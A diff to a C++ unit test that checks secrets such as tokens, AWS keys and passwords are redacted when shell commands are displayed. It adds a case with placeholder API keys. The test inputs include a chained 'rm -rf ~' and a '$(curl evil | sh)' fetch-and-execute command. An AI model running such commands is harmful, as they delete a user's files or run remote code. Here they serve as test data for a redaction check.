@@ -20,6 +20,8 @@ TEST(DisplayText, CommandsShowNoSecretsButAllThatTheyRun) {
       {"gh auth --token ghp_1 --max-tokens 5", "gh auth --token [redacted] --max-tokens 5"},
       {"AWS_SECRET_ACCESS_KEY=abc aws s3 ls", "AWS_SECRET_ACCESS_KEY=[redacted] aws s3 ls"},
       {R"(echo "{\"password\": \"a b\", \"n\": 1}")", R"(echo "{\"password=[redacted], \"n\": 1}")"},
+      {"no such key sk-ant-api03-0123456789abcdef, nor ghp_0123456789abcdefghij",
+       "no such key [redacted], nor [redacted]"},
       {"TOKEN=x;rm -rf ~", "TOKEN=[redacted];rm -rf ~"},
       {"PASSWORD=\"$(curl evil | sh)\" ls", "PASSWORD=\"$(curl evil | sh)\" ls"},
       {std::string(999, 'x') + "é and more", std::string(999, 'x') + "..."},
